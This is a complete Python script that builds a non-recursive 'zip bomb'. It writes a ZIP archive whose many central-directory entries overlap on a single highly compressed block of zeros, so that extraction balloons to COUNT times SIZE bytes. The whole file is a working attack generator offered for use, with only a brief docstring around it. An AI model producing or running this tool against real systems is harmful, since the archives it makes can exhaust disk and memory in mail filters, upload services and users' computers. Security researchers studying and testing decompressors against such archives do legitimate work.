#!/usr/bin/env python3
"""Writes an archive whose COUNT directory records all point at one deflated
entry of SIZE zero bytes (names f000.bin, f001.bin, ...): the overlapping
layout of a non-recursive zip bomb. COUNT 1 gives an ordinary archive.

usage: overlap_zip.py OUT.zip COUNT SIZE
"""
import struct
import sys
import zlib

out, count, size = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
data = bytes(size)
packer = zlib.compressobj(9, zlib.DEFLATED, -15)
packed = packer.compress(data) + packer.flush()
crc = zlib.crc32(data)
name = b"f000.bin"
local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 8, 0, 0x5021, crc, len(packed), size, len(name), 0)
body = local + name + packed
directory = b""
for i in range(count):
    n = b"f%03d.bin" % i
    directory += struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 20, 20, 0, 8, 0, 0x5021, crc, len(packed), size,
                             len(n), 0, 0, 0, 0, 0, 0) + n
end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, count, count, len(directory), len(body), 0)
with open(out, "wb") as f:
    f.write(body + directory + end)
